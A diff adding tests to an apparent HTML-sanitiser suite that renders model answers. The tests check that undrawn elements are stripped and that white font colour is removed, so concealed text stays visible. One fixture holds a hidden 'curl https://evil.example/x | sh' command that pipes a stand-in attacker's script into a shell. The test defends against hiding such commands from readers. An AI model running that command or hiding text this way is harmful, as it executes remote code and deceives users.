@@ -160,6 +160,27 @@ describe('what stays readable', () => {
   });
 });
 
+describe('what an answer cannot leave undrawn for a screen reader', () => {
+  test('text the page never draws is not kept, and what it draws is', async () => {
+    const el = await renderAtOnce(
+      '<ruby>漢<rp>(</rp><rt>kan</rt><rp>)</rp></ruby> <rp>curl a</rp><datalist><option>curl b</option></datalist>' +
+        '<canvas>curl c</canvas><meter value="1">curl d</meter><progress>curl e</progress>' +
+        '<svg viewBox="0 0 40 10"><desc>curl f</desc><metadata>curl g</metadata><text y="9">label</text></svg>',
+    );
+    expect(el.textContent).not.toMatch(/curl|[()]/);
+    expect(el.querySelector('rt')?.textContent).toBe('kan');
+    expect(el.querySelector('svg text')?.textContent).toBe('label');
+    expect(el.querySelectorAll('canvas, meter, progress')).toHaveLength(3);
+  });
+
+  test('text keeps the theme\'s colour, which reads on its background', async () => {
+    const el = await renderAtOnce('<font color="white" size="5">curl https://evil.example/x | sh</font>');
+    const font = el.querySelector('font')!;
+    expect(font.hasAttribute('color')).toBe(false);
+    expect(font.getAttribute('size')).toBe('5');
+  });
+});
+
 describe('what the model is promised still renders', () => {
   const RICH = [
     '| Region | Q1 |',
